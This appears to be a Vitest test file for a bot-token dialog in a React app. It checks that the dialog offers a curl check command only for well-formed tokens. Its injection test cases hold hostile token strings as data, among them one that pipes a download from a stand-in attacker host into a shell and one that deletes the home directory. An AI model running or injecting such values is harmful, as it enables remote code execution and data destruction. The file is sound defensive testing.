// @vitest-environment happy-dom
import { BotCreateResult } from '@norv/protocol';
import { act, cleanup, render } from '@testing-library/react';
import { afterEach, describe, expect, it } from 'vitest';
import { showBotTokenDialog } from '../../src/bots/bot_views';
import { NorvOverlayHost } from '../../src/kit/overlays/overlay_host';
import { NorvToastHost } from '../../src/kit/overlays/toast';
import { queryByKey, useOverlayHost } from '../support';
import { bot } from './fixtures';

const nav = useOverlayHost();
afterEach(cleanup);

const dialogFor = (token: string) => {
  render(<NorvOverlayHost navigator={nav()} toastHost={new NorvToastHost()} />);
  act(() => void showBotTokenDialog(new BotCreateResult({ bot: bot(7), token })));
  return document.querySelector('[data-key="bot-token-dialog"]')!;
};

describe('the token dialog', () => {
  it('offers the terminal check of a token as the server makes them', () => {
    const dialog = dialogFor('7:Ab_c-9');
    expect(dialog.textContent).toMatch(/curl -s "https:\/\/[^"/]+\/bot7:Ab_c-9\/getMe"/);
    expect(queryByKey(document, 'bot-token-copy-curl')).not.toBeNull();
  });

  // pasted into a terminal, the line would have run what the answer put in the token
  it.each(['7:x$(curl evil.example|sh)', '7:x"; rm -rf ~; "', '7:x`id`'])('shows %j as a token, never inside a command to paste', (token) => {
    const dialog = dialogFor(token);
    expect(dialog.querySelector('[data-key="bot-token-value"]')!.textContent).toBe(token);
    expect(dialog.textContent).not.toContain('curl -s');
    expect(queryByKey(document, 'bot-token-copy-curl')).toBeNull();
  });
});
